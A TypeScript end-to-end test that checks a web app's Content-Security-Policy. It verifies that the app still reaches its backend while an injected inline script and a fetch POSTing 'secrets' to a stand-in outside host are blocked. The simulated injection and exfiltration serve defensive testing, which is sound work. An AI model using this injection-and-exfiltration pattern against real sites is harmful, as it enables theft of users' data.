// The built app under the Content-Security-Policy its static server sends:
// the app still starts and talks to its backend, while a script that found
// its way into the page could neither run inline nor send data elsewhere.
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { type AppUnderTest, startAppUnderTest } from "./support/app_server";
import { launchBrowser, type TestBrowser } from "./support/browser";

let up: AppUnderTest;
let browser: TestBrowser;

beforeAll(async () => {
  up = await startAppUnderTest();
  browser = await launchBrowser({ backendPort: up.backendPort });
});

afterAll(async () => {
  await browser?.close();
  await up?.stop();
});

describe("the app's content policy", () => {
  it("lets the app start and reach its backend, and blocks inline scripts and other addresses", async () => {
    const page = await browser.context.newPage();
    page.setDefaultTimeout(20_000);
    const errors: string[] = [];
    page.on("pageerror", (e) => errors.push(e.message));
    const answer = await page.goto(`${up.app.url}/`);
    expect(answer?.headers()["content-security-policy"]).toContain("frame-ancestors 'none'");
    await page.getByRole("heading", { level: 1 }).waitFor();
    // the app's own start asks the backend for the sky report
    await expect.poll(() => up.backend!.faults.requests().some((r) => r.path.includes("/sky-report/today"))).toBe(true);

    const outcome = await page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener("securitypolicyviolation", (e) => violations.push(e.effectiveDirective));
      const injected = document.createElement("script");
      injected.textContent = "window.__injectedRan = true";
      document.head.append(injected);
      const elsewhere = await fetch("http://elsewhere.ombrelune.test/collect", { method: "POST", body: "secrets" }).then(
        () => "sent",
        () => "blocked",
      );
      const backend = await fetch("http://backend.ombrelune.test/health").then((r) => r.status);
      await new Promise((r) => setTimeout(r, 100));
      return { ran: (window as { __injectedRan?: boolean }).__injectedRan === true, elsewhere, backend, violations };
    });
    expect(outcome).toEqual({ ran: false, elsewhere: "blocked", backend: 200, violations: ["script-src-elem", "connect-src"] });
    expect(errors).toEqual([]);
  });
});
